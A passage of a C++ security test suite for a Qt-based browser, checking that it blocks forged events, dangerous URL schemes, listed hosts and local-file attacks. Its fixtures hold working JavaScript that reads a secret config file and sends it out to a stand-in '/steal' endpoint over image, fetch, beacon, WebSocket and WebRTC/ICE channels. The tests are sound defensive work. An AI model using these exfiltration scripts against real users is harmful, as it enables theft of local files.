  EXPECT_EQ(result("prompt"), "null");
  EXPECT_EQ(answerer.seen, 5);
}

TEST_F(AttackTest, PageMadeEventsDoNotDriveTheWindow) {
  Open(home, "site.test", "/forge",
       "<html><body><p id=para>Tekst om op te dubbelklikken</p><input id=field>"
       "<script>function forge(){var b=document.body;"
       "b.dispatchEvent(new MouseEvent('dblclick',{bubbles:true}));"
       "['F11','Escape','F5'].forEach(function(k){b.dispatchEvent(new "
       "KeyboardEvent('keydown',{key:k,bubbles:true,cancelable:true}));});"
       "b.dispatchEvent(new KeyboardEvent('keydown',{key:'l',ctrlKey:true,bubbles:true,cancelable:true}));"
       "document.getElementById('field').dispatchEvent(new "
       "MouseEvent('contextmenu',{bubbles:true,cancelable:true}));"
       "history.pushState({},'', '/elders');document.dispatchEvent(new Event('tavik-nav-relay'));"
       "var a=document.createElement('a');a.href='http://ander.test/';document.body.appendChild(a);"
       "a.dispatchEvent(new MouseEvent('mouseover',{bubbles:true}));}"
       "</script></body></html>");
  const QString address = form->edtURL->text();
  InPage("forge();0");
  Pump(800);
  EXPECT_FALSE(form->FullScreen());
  EXPECT_FALSE(form->popBrowser->isVisible());
  EXPECT_FALSE(form->NavPopup() && form->NavPopup()->isVisible());
  EXPECT_FALSE(form->edtURL->hasFocus());
  EXPECT_EQ(form->edtURL->text(), address) << "a page-made navigation was recorded";
  EXPECT_FALSE(form->ExternLinkForm()->isVisible());

  // The user's double click does go full screen; a page that swallows every
  // key can't keep the user there: Esc and F11 belong to the window.
  InPage("window.addEventListener('keydown',function(e){e.preventDefault();e.stopImmediatePropagation();},"
         "true);0");
  ASSERT_TRUE(Click("#para", Qt::LeftButton, true));
  ASSERT_TRUE(WaitFor([&] { return form->FullScreen(); }, 5000));
  tvtest::PressKey(*form->EdgeBrowser1, Qt::Key_Escape);
  EXPECT_FALSE(form->FullScreen());
  tvtest::PressKey(*form->EdgeBrowser1, Qt::Key_F11);
  EXPECT_TRUE(form->FullScreen());
  tvtest::PressKey(*form->EdgeBrowser1, Qt::Key_F11);
  EXPECT_FALSE(form->FullScreen());
}

TEST_F(AttackTest, NewWindowsOpenOnlyWebAddressesTheUserAskedFor) {
  const QString target = home.Url("site.test", "/target");
  home.Route("/target", "<html><head><title>Doel</title></head><body>doel</body></html>");
  const struct {
    const char *address;
  } refused[] = {
      {"data:text/html,<title>Nep bank</title><h1>Log in</h1>"},
      {"qrc:/qtwebchannel/qwebchannel.js"},
      {"javascript:document.title='gekaapt';void 0"},
      {"file:///etc/passwd"},
  };
  QByteArray buttons;
  int n = 0;
  for (const auto &tc : refused)
    buttons += "<button id=b" + QByteArray::number(n++) + " onclick=\"window.open(decodeURIComponent('" +
               QUrl::toPercentEncoding(tc.address) + "'),'_blank')\">open</button>";
  buttons += "<button id=web onclick=\"window.open('" + target.toLatin1() + "','_blank')\">web</button>";
  const QByteArray page = "<html><head><title>Start</title></head><body>" + buttons +
                          "<iframe sandbox='allow-scripts allow-popups' src='" +
                          other.Url("frame.test", "/popup-frame").toLatin1() + "'></iframe></body></html>";
  other.Route("/popup-frame", "<html><body><script>window.open('" + target.toLatin1() +
                                  "?sandbox','_blank');</script></body></html>");
  Open(home, "site.test", "/start", page);
  const QString start = form->EdgeBrowser1->LocationURL();
  // The sandboxed frame's popup came without a gesture: the page stays.
  ASSERT_TRUE(WaitFor([&] { return other.Requests().contains("/popup-frame"); }));
  Pump(500);
  EXPECT_EQ(form->EdgeBrowser1->LocationURL(), start);
  for (int i = 0; i < n; ++i) {
    SCOPED_TRACE(refused[i].address);
    ASSERT_TRUE(Click(QStringLiteral("#b%1").arg(i)));
    Pump(700);
    EXPECT_EQ(form->EdgeBrowser1->LocationURL(), start);
    EXPECT_EQ(Isolated("document.title"), "Start");
  }
  EXPECT_FALSE(home.Requests().contains("/target?sandbox"));
  // The user's own click on a web address opens it (in this window).
  ASSERT_TRUE(Click("#web"));
  EXPECT_TRUE(WaitFor([&] { return form->EdgeBrowser1->LocationURL() == target; }, 5000));

  // Navigate itself runs no script and opens no other scheme, whoever asks
  // (a bookmarklet from the bookmark bar, say).
  for (const auto &tc : refused) {
    SCOPED_TRACE(tc.address);
    form->Navigate(tc.address);
    Pump(500);
    EXPECT_EQ(form->EdgeBrowser1->LocationURL(), target);
    EXPECT_EQ(Isolated("document.title"), "Doel");
  }
}

TEST_F(AttackTest, WorkersAndRedirectsMeetTheFilter) {
  // The listed host is the other server: it must see no request at all.
  const QByteArray tracked = other.Url("tracker.test", "").toLatin1();
  const QByteArray js = "application/javascript";
  home.Route("/sw.js",
             {"self.addEventListener('install',function(){self.skipWaiting();});"
              "self.addEventListener('activate',function(e){e.waitUntil(fetch('" +
                  tracked +
                  "/sw-activate-fetch').catch(function(){}).then(function(){return fetch('/sw-done');}"
                  ").catch(function(){}));});",
              js});
  home.Route("/shared.js", {"fetch('" + tracked +
                                "/sharedworker-fetch').catch(function(){})"
                                ".then(function(){return fetch('/shared-done');});",
                            js});
  home.Route("/sw-done", "ok");
  home.Route("/shared-done", "ok");
  home.Route("/redirect", {"", "text/html", 302, "Location: " + tracked + "/redirected\r\n"});
  home.Route("/workers",
             "<html><body><script>navigator.serviceWorker.register('/sw.js');"
             "new SharedWorker('/shared.js');</script>"
             "<iframe src='/redirect?1'></iframe><iframe src='/redirect?2'></iframe></body></html>");
  for (const char *r : {"/redirect?1", "/redirect?2", "/redirect?3", "/redirect?4"})
    home.Route(r, {"", "text/html", 302, "Location: " + tracked + "/redirected\r\n"});
  // Service workers need a secure context: 127.0.0.1 is one.
  Load(home.Url("127.0.0.1", "/workers"));
  ASSERT_TRUE(WaitFor(
      [&] { return home.Requests().contains("/sw-done") && home.Requests().contains("/shared-done"); }));
  // A page load that is redirected there is refused before it goes out.
  for (const char *r : {"/redirect?3", "/redirect?4"}) {
    form->Navigate(home.Url("127.0.0.1", r));
    ASSERT_TRUE(
        WaitFor([&] { return home.Requests().contains(r) && !form->EdgeBrowser1->Page()->isLoading(); }));
  }
  Pump(300);
  EXPECT_THAT(other.Requests(), ::testing::IsEmpty());
}

TEST_F(AttackTest, OnlyTheVideoSitesFramesOpenAsVideo) {
  // Each frame names the video site in its address; only the site's own
  // hosts count. (The frames need not load: the right-click lands on their
  // border, which belongs to the page.)
  const QString fake = home.Url("site.test", "/embed/x?v=youtube.com");
  const struct {
    QString src;
    QString opens; // empty: no video item
  } cases[] = {
      {"file:///etc/passwd#youtube", ""},
      {fake, ""},
      {"http://www.youtube-nocookie.com/embed/abc?rel=0", "https://www.youtube.com/watch?v=abc"},
      {"http://m.youtube.com/embed/xyz", "https://www.youtube.com/watch?v=xyz"},
      {"http://youtu.be/abc", "http://youtu.be/abc"},
  };
  QByteArray frames = "<html><body style='margin:0'>";
  for (int i = 0; i < int(std::size(cases)); ++i)
    frames += "<iframe id=f" + QByteArray::number(i) +
              " style='border:40px solid #ccc;width:200px;height:60px' src='" + cases[i].src.toLatin1() +
              "'></iframe>";
  frames += "</body></html>";
  home.Route("/embed/x?v=youtube.com", "<html><body>speler</body></html>");
  Open(home, "site.test", "/frames", frames);
  // A refused frame gets an error page of the engine's own, which takes
  // input only once it has been drawn.
  Pump(1500);
  for (int i = 0; i < int(std::size(cases)); ++i) {
    const auto &tc = cases[i];
    SCOPED_TRACE(tc.src.toStdString());
    const QPoint centre = tvtest::ElementCenter(*form->EdgeBrowser1, QStringLiteral("#f%1").arg(i));
    ASSERT_FALSE(centre.isNull());
    tvtest::ClickAt(*form->EdgeBrowser1, centre - QPoint(0, 50), Qt::RightButton);
    ASSERT_TRUE(WaitFor(
        [&] { return form->popBrowser->isVisible() || (form->NavPopup() && form->NavPopup()->isVisible()); },
        5000));
    if (tc.opens.isEmpty()) {
      EXPECT_FALSE(form->popBrowser->isVisible() && form->mnuOpenVideo->isVisible());
      EXPECT_EQ(form->ContextVideoURL(), "");
      if (form->NavPopup()) form->NavPopup()->close();
    } else {
      ASSERT_TRUE(form->popBrowser->isVisible());
      EXPECT_TRUE(form->mnuOpenVideo->isVisible());
      EXPECT_EQ(form->ContextVideoURL(), tc.src);
      form->mnuOpenVideo->trigger();
      QPointer<TFullBrowserForm> w;
      for (QWidget *top : QApplication::topLevelWidgets())
        if (auto *f = qobject_cast<TFullBrowserForm *>(top); f && f != form.get()) w = f;
      ASSERT_TRUE(w);
      EXPECT_EQ(w->CurrentURL(), tc.opens);
      ASSERT_TRUE(WaitFor([&] { return w->EdgeBrowser1->WebViewCreated(); }));
      w->close();
      ASSERT_TRUE(WaitFor([&] { return w.isNull(); }));
    }
    form->popBrowser->hide();
    Pump(100);
  }
}

TEST_F(AttackTest, DangerousFramesAreRefusedAndTheWarningPageHasATitle) {
  home.Route("/evilframe", "<html><body>boze inhoud</body></html>");
  Open(home, "site.test", "/framed",
       "<html><head><title>Met frame</title></head><body><p>buiten</p><iframe src='" +
           home.Url("evil.test", "/evilframe").toLatin1() + "'></iframe></body></html>");
  EXPECT_FALSE(PageShows(*form->EdgeBrowser1, "Geblokkeerde website"))
      << "a framed warning page has no working trust button";
  EXPECT_FALSE(PageShows(*form->EdgeBrowser1, "boze inhoud"));
  EXPECT_FALSE(home.Requests().contains("/evilframe"));
  EXPECT_EQ(form->BlockedCount(), 1);

  form->Navigate(home.Url("evil.test", "/evilframe"));
  ASSERT_TRUE(WaitFor(
      [&] { return Isolated("(document.querySelector('h1')||{}).textContent") == "Geblokkeerde website"; }));
  EXPECT_EQ(Isolated("document.title"), "Geblokkeerde website");
}

TEST_F(AttackTest, ARedirectToAListedDomainShowsTheWarningPage) {
  const QString listed = home.Url("evil.test", "/evilpage");
  home.Route("/go", {"", "text/html", 302, "Location: " + listed.toLatin1() + "\r\n"});
  Open(home, "site.test", "/start", "<html><head><title>Start</title></head><body>s</body></html>");
  form->Navigate(home.Url("site.test", "/go"));
  ASSERT_TRUE(WaitFor(
      [&] { return Isolated("(document.querySelector('h1')||{}).textContent") == "Geblokkeerde website"; }));
  ASSERT_TRUE(WaitFor([&] { return form->edtURL->text() == listed; })) << form->edtURL->text().toStdString();
  EXPECT_EQ(form->CurrentURL(), listed);
  // The address shows where the load goes as it starts; the caption names
  // the page once it is there.
  EXPECT_TRUE(WaitFor([&] { return form->windowTitle() == "Geblokkeerde website — Tavik [1 geblokkeerd]"; }))
      << form->windowTitle().toStdString();
  EXPECT_FALSE(home.Requests().contains("/evilpage"));
}

TEST_F(AttackTest, LocalFilesOpenOnlyOnTheUsersOwnRequest) {
  QTemporaryDir dir;
  ASSERT_TRUE(dir.isValid());
  for (const char *folder : {"map/sub", "map2"})
    ASSERT_TRUE(QDir(dir.path()).mkpath(folder));
  const auto write = [&](const char *name, const QByteArray &html) {
    QFile f(dir.filePath(name));
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(html);
  };
  write("map/own.html",
        "<html><head><title>Eigen bestand</title></head><body>"
        "<a id=link href='other.html'>ander</a> <a id=sub href='sub/diep.html'>diep</a>"
        "<a id=up href='../buiten.html'>buiten</a> <a id=sibling href='../map2/buur.html'>buur</a>"
        "<a id=updown href='sub/../../buiten.html'>via sub</a> <a id=missing href='weg.html'>weg</a>"
        "<button id=open onclick=\"window.open('other.html')\">open</button>"
        "<button id=go onclick=\"location.href='other.html'\">ga</button></body></html>");
  const QByteArray back = "<a id=back href='" +
                          QUrl::fromLocalFile(dir.filePath("map/own.html")).toString().toUtf8() +
                          "'>terug</a>";
  write("map/other.html", "<html><head><title>Ander bestand</title></head><body>o</body></html>");
  write("map/sub/diep.html",
        "<html><head><title>Diep bestand</title></head><body>" + back + "</body></html>");
  write("buiten.html", "<html><head><title>Buiten</title></head><body>b</body></html>");
  write("map2/buur.html", "<html><head><title>Buur</title></head><body>b</body></html>");
  const QString own = QUrl::fromLocalFile(dir.filePath("map/own.html")).toString();
  const QString other = QUrl::fromLocalFile(dir.filePath("map/other.html")).toString();
  // A web page's links to the files lead nowhere.
  Open(home, "site.test", "/links",
       "<html><head><title>Web</title></head><body><a id=link href='" + own.toLatin1() +
           "'>lokaal</a><button id=open onclick=\"window.open('" + own.toLatin1() +
           "')\">open</button></body></html>");
  for (const char *id : {"#link", "#open"}) {
    ASSERT_TRUE(Click(id));
    Pump(700);
    EXPECT_EQ(Isolated("document.title"), "Web") << id;
  }
  // The window's own navigations (a bookmark, a page's message) don't open
  // a file either.
  form->Navigate(own);
  Pump(700);
  EXPECT_EQ(Isolated("document.title"), "Web");

  // The user's own request does; the file's scripts, new windows and links
  // out of its folder lead nowhere.
  const auto showOwn = [&] {
    form->NavigateUserRequest(own);
    ASSERT_TRUE(
        WaitFor([&] { return Isolated("document.title + document.readyState") == "Eigen bestandcomplete"; }));
  };
  showOwn();
  EXPECT_EQ(form->CurrentURL(), own);
  EXPECT_EQ(form->edtURL->text(), own);
  for (const char *id : {"#open", "#go", "#up", "#sibling", "#updown", "#missing"}) {
    ASSERT_TRUE(Click(id));
    Pump(700);
    EXPECT_EQ(Isolated("document.title"), "Eigen bestand") << id;
    EXPECT_EQ(form->EdgeBrowser1->LocationURL(), own) << id;
  }
  InPage("location.href='" + other + "';0");
  Pump(700);
  EXPECT_EQ(form->EdgeBrowser1->LocationURL(), own);
  // Reloading it is the user's too.
  tvtest::PressKey(*form->EdgeBrowser1, Qt::Key_F5);
  Pump(700);
  EXPECT_EQ(Isolated("document.title"), "Eigen bestand");

  // The user's click on a link to a file of its own folder, or below it,
  // opens that file; from there a link back up to the first file is out of
  // the second one's folder.
  const struct {
    const char *link, *title;
  } opened[] = {{"#link", "Ander bestand"}, {"#sub", "Diep bestand"}};
  for (const auto &o : opened) {
    if (Isolated("document.title") != "Eigen bestand") showOwn();
    ASSERT_TRUE(Click(o.link));
    EXPECT_TRUE(WaitFor([&] { return Isolated("document.title") == o.title; }, 5000)) << o.link;
    EXPECT_TRUE(form->EdgeBrowser1->LocationURL().startsWith("file:")) << o.link;
  }
  ASSERT_TRUE(Click("#back"));
  Pump(700);
  EXPECT_EQ(Isolated("document.title"), "Diep bestand");
}

// A downloaded HTML file as an attacker writes it, in a folder of its own
// ("Downloads"), beside a picture, a style sheet and a script of its own;
// the user's files lie in a folder beside that one.
class LocalPageAttack {
public:
  LocalPageAttack() {
    QDir(dir.path()).mkpath("Downloads");
    QDir(dir.path()).mkpath("config");
    QImage picture(4, 4, QImage::Format_RGB32);
    picture.fill(Qt::red);
    picture.save(Path("Downloads/logo.png"));
    picture.save(Path("config/foto.png"));
    Write("Downloads/stijl.css", "#probe{width:123px}");
    Write("Downloads/eigen.js", "document.documentElement.dataset.ran='eigen';");
    Write("Downloads/buur.txt", kSecret + "-buur");
    Write("config/tavik.ini", "[Vault]\nPath=" + kSecret + "\n");
    Write("config/geheim.js", "window.stolen='" + kSecret + "';");
    Write("config/geheim.css", "#probe{height:77px}");
  }
  QString Path(const QString &name) const { return dir.filePath(name); }
  QString Url(const QString &name) const { return QUrl::fromLocalFile(Path(name)).toString(); }
  // The page: it shows itself, then reads with every channel it has and, once
  // it read, runs Send (a script with the data read in "d").
  QString Page(const QString &send) {
    const QByteArray reads = R"JS(
      function wait(ms){return new Promise(function(r){setTimeout(r,ms);});}
      function frame(tag,attr,url){return new Promise(function(done){
        var f=document.createElement(tag);f.setAttribute(attr,url);document.body.appendChild(f);
        wait(1500).then(function(){try{var d=f.contentDocument;done(d&&d.body?d.body.innerText:'');}
        catch(e){done('');}});});}
      function xhr(url,sync){return new Promise(function(done){try{var x=new XMLHttpRequest();
        x.open('GET',url,!sync);x.onload=function(){done(x.responseText);};x.onerror=function(){done('');};
        x.send();if(sync)done(x.responseText);}catch(e){done('');}});}
      function text(p){return p.then(function(r){return r.text();}).catch(function(){return '';});}
      function canvas(url){return new Promise(function(done){var i=new Image();
        i.onload=function(){try{var c=document.createElement('canvas');c.width=c.height=4;
          var g=c.getContext('2d');g.drawImage(i,0,0);done(String(g.getImageData(0,0,1,1).data[0]));}
          catch(e){done('');}};i.onerror=function(){done('');};i.src=url;});}
      function tag(make,read){return new Promise(function(done){var e=make();
        e.onload=e.onerror=function(){wait(100).then(function(){done(read());});};
        document.head.appendChild(e);});}
      var R={
        'fetch':function(){return text(fetch(SECRET));},
        'fetch beside':function(){return text(fetch(BESIDE));},
        'fetch listing':function(){return text(fetch(FOLDER));},
        'fetch system file':function(){return text(fetch('file:///etc/hostname'));},
        'xhr':function(){return xhr(SECRET,false);},
        'xhr sync':function(){return xhr(SECRET,true);},
        'frame':function(){return frame('iframe','src',SECRET);},
        'frame listing':function(){return frame('iframe','src',FOLDER);},
        'object':function(){return frame('object','data',SECRET);},
        'canvas':function(){return canvas(PICTURE);},
        'script':function(){return tag(function(){var s=document.createElement('script');s.src=SCRIPT;
          return s;},function(){return window.stolen||'';});},
        'style':function(){return tag(function(){var l=document.createElement('link');l.rel='stylesheet';
          l.href=STYLE;return l;},function(){var h=getComputedStyle(document.getElementById('probe')).height;
          return h==='77px'?h:'';});}
      };
      window.reads={};
      Promise.all(Object.keys(R).map(function(k){return R[k]().then(function(v){window.reads[k]=String(v||'');
      });})).then(function(){var d='';for(var k in window.reads)d+=window.reads[k];window.readDone=true;
      SEND});
    )JS";
    QString script = QString::fromUtf8(reads)
                         .replace("SECRET", Quoted(Url("config/tavik.ini")))
                         .replace("BESIDE", Quoted(Url("Downloads/buur.txt")))
                         .replace("FOLDER", Quoted(Url("config") + "/"))
                         .replace("PICTURE", Quoted(Url("config/foto.png")))
                         .replace("SCRIPT", Quoted(Url("config/geheim.js")))
                         .replace("STYLE", Quoted(Url("config/geheim.css")))
                         .replace("SEND", send);
    Write("Downloads/factuur.html", "<html><head><title>Factuur</title>"
                                    "<link rel=stylesheet href='stijl.css'><script src='eigen.js'></script>"
                                    "<link rel=stylesheet href='../config/geheim.css'>"
                                    "</head><body><div id=probe></div><img id=logo src='logo.png'>"
                                    "<img id=buiten src='../config/foto.png'><script>"
                                    "document.documentElement.dataset.ran='inline';" +
                                        script + "</script></body></html>");
    return Url("Downloads/factuur.html");
  }
  static QString Quoted(const QString &s) { return "'" + s + "'"; }

  const QString kSecret = QStringLiteral("GEHEIM-7f3a91");

private:
  void Write(const QString &name, const QString &text) {
    QFile f(Path(name));
    if (f.open(QIODevice::WriteOnly)) f.write(text.toUtf8());
  }
  QTemporaryDir dir;
};

TEST_F(AttackTest, ALocalPageReadsNoOtherFile) {
  LocalPageAttack attack;
  form->NavigateUserRequest(attack.Page(""));
  ASSERT_TRUE(
      WaitFor([&] { return Isolated("location.protocol + document.readyState") == "file:complete"; }));
  Pump(1000);
  // It still shows itself with the pictures and style sheets beside it; its
  // scripts, its own file beside it or inline, don't run, so none of its
  // reads is made; its tags for the user's files beside its folder load
  // nothing.
  EXPECT_EQ(Isolated("document.title"), "Factuur");
  EXPECT_EQ(Isolated("String(document.getElementById('logo').naturalWidth)"), "4");
  EXPECT_EQ(Isolated("getComputedStyle(document.getElementById('probe')).width"), "123px");
  EXPECT_EQ(Isolated("String(document.documentElement.dataset.ran)"), "undefined");
  EXPECT_EQ(Isolated("String(document.getElementById('buiten').naturalWidth)"), "0");
  EXPECT_EQ(Isolated("getComputedStyle(document.getElementById('probe')).height"), "0px");
  EXPECT_EQ(InPage("String(!!window.reads)"), "") << "a script ran in the page's own world";
}

TEST_F(AttackTest, ALocalPageSendsNothingOutAndWebSocketsMeetTheFilter) {
  // Each way out, to a host on no list ("uit.test") and to one on the hosts
  // list ("tracker.test"), both served by the other server.
  const struct {
    const char *name;
    const char *send; // a script that sends to the address in "u"
  } channels[] = {
      {"img", "new Image().src=u;"},
      {"fetch", "fetch(u,{mode:'no-cors'}).catch(function(){});"},
      {"xhr", "try{var x=new XMLHttpRequest();x.open('GET',u);x.send();}catch(e){}"},
      {"beacon", "try{navigator.sendBeacon(u,d);}catch(e){}"},
      {"frame", "var f=document.createElement('iframe');f.src=u;document.body.appendChild(f);"},
      {"script", "var s=document.createElement('script');s.src=u;document.head.appendChild(s);"},
      {"style",
       "var l=document.createElement('link');l.rel='stylesheet';l.href=u;document.head.appendChild(l);"},
      {"prefetch",
       "var l=document.createElement('link');l.rel='prefetch';l.href=u;document.head.appendChild(l);"},
      {"eventsource", "try{new EventSource(u);}catch(e){}"},
      {"websocket", "try{new WebSocket(u.replace(/^http/,'ws'));}catch(e){}"},
  };
  // Every channel at once; a local page then also leaves for the address.
  const auto sendAll = [&](const QString &host, bool navigate) {
    QString send;
    for (const auto &c : channels)
      send += QStringLiteral("(function(){var u='%1?c=%2&d='+encodeURIComponent(d);%3})();")
                  .arg(other.Url(host, "/steal"), c.name, c.send);
    if (navigate)
      send +=
          QStringLiteral("setTimeout(function(){location.href='%1?c=nav&d='+encodeURIComponent(d);},300);")
              .arg(other.Url(host, "/steal"));
    return send + "window.sent=true;";
  };
  const auto arrived = [&](const char *name) {
    return other.Requests().filter(QStringLiteral("/steal?c=%1&").arg(name));
  };
  LocalPageAttack attack;

  // A web page's requests go out on each channel, except to a listed host.
  Open(home, "site.test", "/web",
       "<html><body><script>var d='';" + sendAll("tracker.test", false).toUtf8() + "</script></body></html>");
  ASSERT_TRUE(WaitFor([&] { return InPage("String(!!window.sent)") == "true"; }));
  Open(home, "site.test", "/web2",
       "<html><body><script>var d='';" + sendAll("uit.test", false).toUtf8() + "</script></body></html>");
  for (const auto &c : channels)
    EXPECT_TRUE(WaitFor([&] { return !arrived(c.name).isEmpty(); }, 5000))
        << "no " << c.name << " from the web";
  for (const auto &c : channels)
    EXPECT_EQ(arrived(c.name).size(), 1) << c.name << " to the listed host went out";

  // The local page reaches no host at all, listed or not, with what it read
  // or without.
  const qsizetype before = other.Requests().size();
  for (const char *host : {"uit.test", "tracker.test"}) {
    form->NavigateUserRequest(attack.Page(sendAll(host, true)));
    ASSERT_TRUE(WaitFor([&] {
      return Isolated("location.protocol + document.readyState") == "file:complete";
    })) << host;
    Pump(1500);
  }
  EXPECT_EQ(other.Requests().mid(before), QStringList());
  EXPECT_FALSE(other.Received().contains(attack.kSecret.toUtf8()));
}

// A page, saved beside a picture, that draws the picture and sends its pixels
// out on the channel its address names after "#": peer connections (an ICE
// check whose user name is the pixels, STUN and TURN to any address) and
// QUIC without a click; on one click a new window from a click handler, a
// new-window link, a link or a new-window form whose address the script set.
// Run as a web page (the picture served beside it) every channel reaches the
// listeners; as a local file none does, while the file's own static link to
// a web address still opens on the user's click.
TEST_F(AttackTest, WhatALocalPageReadsReachesNoAddressOnAnyChannel) {
  const struct {
    const char *channel;
    const char *click; // the element the user clicks, if any
    bool udp;          // arrives at the UDP listener, else at the web server
  } rows[] = {
      {"ice", nullptr, true},   {"stun", nullptr, true},    {"turn", nullptr, true},
      {"quic", nullptr, true},  {"open", "#overal", false}, {"blank", "#blank", false},
      {"link", "#link", false}, {"form", "#send", false},
  };
  const QByteArray script = R"JS(
    var C=location.hash.slice(1);
    function rtc(servers,d,remote){var pc=new RTCPeerConnection({iceServers:servers});window.pc=pc;
      pc.createDataChannel('x');pc.createOffer().then(function(o){return pc.setLocalDescription(o).then(
      function(){if(!remote)return;var s=o.sdp.replace(/a=ice-ufrag:.*\r\n/,'a=ice-ufrag:'+d+'\r\n')
      .replace(/a=setup:actpass/g,'a=setup:active')+'a=candidate:1 1 udp 2122260223 127.0.0.1 UDP typ host\r\n';
      return pc.setRemoteDescription({type:'answer',sdp:s});});}).catch(function(e){console.log(e);});}
    function go(d){var u='WEB/uit?c='+C+'&d='+d;
      if(C==='ice')rtc([],d,true);
      if(C==='stun')rtc([{urls:'stun:127.0.0.1:UDP'}],d,false);
      if(C==='turn')rtc([{urls:'turn:127.0.0.1:UDP?transport=udp',username:d,credential:d}],d,false);
      if(C==='quic')try{window.wt=new WebTransport('https://127.0.0.1:UDP/'+d);wt.ready.catch(function(){});
        wt.closed.catch(function(){});}catch(e){console.log(e);}
      if(C==='open')document.addEventListener('click',function(){window.open(u,'_blank');});
      if(C==='blank')document.getElementById('blank').href=u;
      if(C==='link')document.getElementById('link').href=u;
      if(C==='form'){var f=document.getElementById('f');f.action='WEB/uit';f.elements.c.value=C;
        f.elements.d.value=d;}
      document.documentElement.setAttribute('data-armed',C);}
    var i=new Image();i.onload=function(){var c=document.createElement('canvas');c.width=c.height=4;
      var g=c.getContext('2d');g.drawImage(i,0,0);var p=g.getImageData(0,0,1,1).data,d='';
      for(var k=0;k<4;++k)d+=(p[k]<16?'0':'')+p[k].toString(16);go(d);};i.src='foto.png';
  )JS";
  const QByteArray pixels = "ff0000ff"; // the picture's first pixel, as the page writes it
  const QString web = QStringLiteral("http://127.0.0.1:%1").arg(other.Port());
  const auto page = [&](quint16 udp) {
    return "<html><head><title>Uitnodiging</title></head><body style='margin:0'>"
           "<div id=overal style='height:200px'>Uitnodiging</div>"
           "<a id=blank target=_blank href='#'>bekijk</a> <a id=link href='#'>open</a>"
           "<form id=f method=get target=_blank><input type=hidden name=c><input type=hidden name=d>"
           "<button id=send type=submit>aanmelden</button></form>"
           "<a id=statisch href='" +
           web.toLatin1() + "/statisch'>website</a> <a id=nieuw target=_blank href='" + web.toLatin1() +
           "/nieuw'>nieuw venster</a><script>" +
           QByteArray(script).replace("WEB", web.toLatin1()).replace("UDP", QByteArray::number(udp)) +
           "</script></body></html>";
  };
  QImage picture(4, 4, QImage::Format_RGB32);
  picture.fill(Qt::red);
  QTemporaryDir dir;
  ASSERT_TRUE(dir.isValid());
  ASSERT_TRUE(QDir(dir.path()).mkpath("Downloads"));
  ASSERT_TRUE(picture.save(dir.filePath("Downloads/foto.png")));
  QByteArray png;
  {
    QBuffer buffer(&png);
    buffer.open(QIODevice::WriteOnly);
    picture.save(&buffer, "PNG");
  }
  home.Route("/foto.png", {png, "image/png"});
  const QString local = QUrl::fromLocalFile(dir.filePath("Downloads/uitnodiging.html")).toString();

  // A UDP listener on 127.0.0.1 that keeps what arrives.
  struct Listener {
    Listener() {
      EXPECT_TRUE(socket.bind(QHostAddress::LocalHost, 0));
      QObject::connect(&socket, &QUdpSocket::readyRead, &socket, [this] {
        while (socket.hasPendingDatagrams())
          got += socket.receiveDatagram().data() + '\n';
      });
    }
    QUdpSocket socket;
    QByteArray got;
  };
  for (const auto &row : rows) {
    SCOPED_TRACE(row.channel);
    // One for each page: the web page's connections may go on trying a while
    // after it has gone.
    Listener control, listener;
    const QString sent = QStringLiteral("/uit?c=%1&d=%2").arg(row.channel, pixels);
    const auto arrived = [&] { return row.udp ? !control.got.isEmpty() : other.Requests().contains(sent); };
    const auto trigger = [&] {
      if (row.click) {
        EXPECT_TRUE(Click(row.click));
      }
    };

    // As a web page it reaches the listener, with the pixels where a page
    // can put them.
    home.Route("/uitnodiging.html", page(control.socket.localPort()));
    Load(home.Url("127.0.0.1", QStringLiteral("/uitnodiging.html#%1").arg(row.channel)));
    ASSERT_TRUE(WaitFor([&] { return Isolated("document.documentElement.dataset.armed") == row.channel; }));
    trigger();
    ASSERT_TRUE(WaitFor(arrived, 10000)) << "the listener got nothing from the web page";
    if (QByteArrayView(row.channel) == "ice") {
      EXPECT_TRUE(control.got.contains(pixels)) << "the user name of the check";
    }

    // As a local file, nothing, clicked or not.
    const qsizetype before = other.Requests().size();
    QFile file(dir.filePath("Downloads/uitnodiging.html"));
    ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(page(listener.socket.localPort()));
    file.close();
    form->NavigateUserRequest(local + "#" + row.channel);
    ASSERT_TRUE(WaitFor([&] {
      return Isolated("location.protocol + document.readyState + !!window._fbExtLinkReady") ==
             "file:completetrue";
    }));
    EXPECT_EQ(Isolated("String(document.documentElement.dataset.armed)"), "undefined");
    Pump(500);
    trigger();
    Pump(3000);
    EXPECT_EQ(listener.got, QByteArray());
    // The web page's own new window may still ask for its icon, which
    // carries nothing.
    QStringList after = other.Requests().mid(before);
    after.removeAll(QStringLiteral("/favicon.ico"));
    EXPECT_EQ(after, QStringList());
    EXPECT_TRUE(form->EdgeBrowser1->LocationURL().startsWith("file:"));
  }

  // Nor does it leave for a web address by itself.
  {
    QFile file(dir.filePath("Downloads/verversen.html"));
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write("<html><head><title>Verversen</title><meta http-equiv=refresh content='0;url=" +
               web.toLatin1() + "/ververst'></head><body>v</body></html>");
  }
  const qsizetype before = other.Requests().size();
  form->NavigateUserRequest(QUrl::fromLocalFile(dir.filePath("Downloads/verversen.html")).toString());
  ASSERT_TRUE(
      WaitFor([&] { return Isolated("document.title + document.readyState") == "Verversencomplete"; }));
  Pump(2000);
  EXPECT_EQ(other.Requests().mid(before), QStringList());

  // The file's own links to a web address open on the user's click, in
  // this window (a new-window link too).
  for (const char *link : {"statisch", "nieuw"}) {
    SCOPED_TRACE(link);
    form->NavigateUserRequest(local);
    ASSERT_TRUE(WaitFor([&] {
      return Isolated("location.protocol + document.title + document.readyState") ==
             "file:Uitnodigingcomplete";
    }));
    const QString path = QStringLiteral("/%1").arg(link);
    other.Route(path.toLatin1(), "<html><head><title>Website</title></head><body>w</body></html>");
    ASSERT_TRUE(Click("#" + QString(link)));
    ASSERT_TRUE(WaitFor([&] { return other.Requests().contains(path); }, 10000));
    EXPECT_TRUE(WaitFor([&] { return form->EdgeBrowser1->LocationURL() == web + path; }));
    EXPECT_TRUE(WaitFor([&] { return Isolated("document.title") == "Website"; }));
  }
}

TEST_F(AttackTest, DownloadsLeaveThePageAndEveryNavigationStarts) {
  home.Route("/file", {"bytes", "application/octet-stream", 200,
                       "Content-Disposition: attachment; filename=x.bin\r\n"});
  Open(home, "site.test", "/page", "<html><head><title>Pagina</title></head><body>pagina</body></html>");
  const QString page = form->EdgeBrowser1->LocationURL();
  form->Navigate(home.Url("site.test", "/file"));
  ASSERT_TRUE(
